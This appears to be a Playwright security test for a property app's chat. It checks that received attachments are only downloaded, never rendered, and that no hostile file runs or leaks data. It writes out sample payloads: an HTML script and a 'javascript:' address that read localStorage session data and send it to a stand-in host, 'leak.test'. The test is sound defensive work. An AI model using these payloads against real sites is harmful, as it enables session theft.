import type { Page, Request, Route } from "@playwright/test";
import { expect, test } from "./fixtures";
import {
  AMA_PHONE,
  apiForm,
  backendUrl,
  openAsSession,
  pushBackendChat,
  type Session,
  signUp,
} from "./session";

const KWAME_PHONE = "+233207654321";
const PDF_BYTES = "%PDF-1.4\n%offer\n1 0 obj\n";
// What a hostile attachment would do if it ran in the app's page: read the stored session and send it away.
const HOSTILE_PAGE = `<!doctype html><script>
  window.__attachmentRan = true;
  fetch("https://leak.test/" + encodeURIComponent(JSON.stringify(Object.entries(localStorage))));
</script>`;

type MessageItem = Record<string, unknown> & { id: number; message: string; file: string };

/** A listing of Kwame's that the other chat walks leave alone (they take the first ones). */
async function kwameListing(ama: Session, kwame: Session): Promise<{ id: number; title: string }> {
  const reply = await apiForm<{ data?: Array<{ id: number; title: string; added_by: number }> }>(
    "get_property",
    ama.token,
    { offset: "0", limit: "100" },
  );
  const own = (reply.data ?? []).filter((l) => l.added_by === Number(kwame.user.id));
  const listing = own.at(-1);
  if (!listing) throw new Error("Kwame has no listing");
  return listing;
}

async function openChat(page: Page, kwame: Session, listing: { id: number; title: string }) {
  await pushBackendChat(page, kwame, listing);
  const chat = page.getByTestId("backend-chat");
  await expect(chat).toBeVisible();
  return chat;
}

test("a received file is saved as a download and never shown in the app's page", async ({ browser }) => {
  const kwame = await signUp(KWAME_PHONE);
  const ama = await signUp(AMA_PHONE);
  const listing = await kwameListing(ama, kwame);
  const stamp = Date.now();
  const sent = await apiForm<{ error: boolean; data: MessageItem }>("send_message", kwame.token, {
    receiver_id: String(ama.user.id),
    property_id: String(listing.id),
    message: `offer ${stamp}`,
    file: new File([PDF_BYTES], "Offer letter.pdf", { type: "application/pdf" }),
  });
  expect(sent.error).toBe(false);
  // The address ends in the sender's name, as it will after any reload.
  expect(sent.data.file).toMatch(/\/uploads\/chat\/[a-f0-9]{24}\/Offer%20letter\.pdf$/);

  const sameOrigin = backendUrl(`uploads/chat/${"f".repeat(24)}/page.html`);
  const otherOrigin = "https://attacker.test/files/other.html";
  const script = "javascript:fetch('https://leak.test/js?'+encodeURIComponent(localStorage.length))//x.pdf";
  const hostile: Array<[string, string]> = [
    [`page ${stamp}`, sameOrigin],
    [`other ${stamp}`, otherOrigin],
    [`script ${stamp}`, script],
  ];

  const context = await browser.newContext({ acceptDownloads: true });
  const page = await context.newPage();
  const leaks: string[] = [];
  const pages: string[] = [];
  context.on("page", (opened) => pages.push(opened.url()));
  page.on("framenavigated", (frame) => {
    if (frame.url().startsWith("blob:") || frame.url().startsWith("javascript:")) pages.push(frame.url());
  });
  await context.route("https://leak.test/**", (route: Route, request: Request) => {
    leaks.push(request.url());
    return route.fulfill({ status: 204 });
  });
  const html = (route: Route) =>
    route.fulfill({
      status: 200,
      contentType: "text/html",
      headers: { "access-control-allow-origin": "*" },
      body: HOSTILE_PAGE,
    });
  await context.route(sameOrigin, html);
  await context.route(otherOrigin, html);
  // The chat's history as the backend would give it with hostile addresses among the messages.
  await context.route("**/api/get_messages", async (route) => {
    const reply = await route.fetch();
    const body = (await reply.json()) as { data?: { data?: MessageItem[] } };
    const items = body.data?.data ?? [];
    const pdf = items.find((m) => m.id === sent.data.id);
    if (pdf) {
      items.unshift(
        ...hostile.map(([message, file], i) => ({ ...pdf, id: pdf.id + 100_000 + i, message, file })),
      );
    }
    await route.fulfill({ response: reply, json: body });
  });

  await openAsSession(page, ama);
  const session = await page.evaluate(() => localStorage.getItem("local-auth.currentUser"));
  expect(session).toContain(ama.auth.uid);
  const chat = await openChat(page, kwame, listing);
  const bubble = (text: string) => chat.getByTestId("chat-bubble").filter({ hasText: text });
  const saveButton = (text: string) => bubble(text).getByTestId("attachment").getByRole("button");

  // Both web addresses answer HTML: each is saved under its name, as bytes the browser only keeps.
  for (const [text, address] of hostile.slice(0, 2) as Array<[string, string]>) {
    const download = page.waitForEvent("download");
    await saveButton(text).click();
    const saved = await download;
    expect(saved.suggestedFilename()).toBe(address.slice(address.lastIndexOf("/") + 1));
    expect(saved.url()).toMatch(/^blob:/);
    await expect(page.getByText("File saved in Downloads")).toBeVisible();
  }

  // The script address is no file: nothing is fetched, saved or opened.
  const later: string[] = [];
  page.on("download", (d) => later.push(d.suggestedFilename()));
  await saveButton(hostile[2]?.[0] ?? "").click();

  // The PDF is saved under the sender's name with its bytes.
  const download = page.waitForEvent("download");
  await saveButton(`offer ${stamp}`).click();
  const pdf = await download;
  expect(pdf.suggestedFilename()).toBe("Offer letter.pdf");
  const { readFile } = await import("node:fs/promises");
  expect(await readFile(await pdf.path(), "latin1")).toBe(PDF_BYTES);
  await expect(bubble(`offer ${stamp}`).getByTestId("attachment")).toContainText("Offer letter.pdf");

  // None of it ran: no page was opened on a file, nothing was sent away, the session is as it was.
  expect(later).toEqual(["Offer letter.pdf"]);
  expect(pages).toEqual([]);
  expect(leaks).toEqual([]);
  expect(await page.evaluate(() => (window as { __attachmentRan?: boolean }).__attachmentRan ?? false)).toBe(
    false,
  );
  expect(await page.evaluate(() => localStorage.getItem("local-auth.currentUser"))).toBe(session);
  expect(context.pages()).toHaveLength(1);
  await context.close();
});
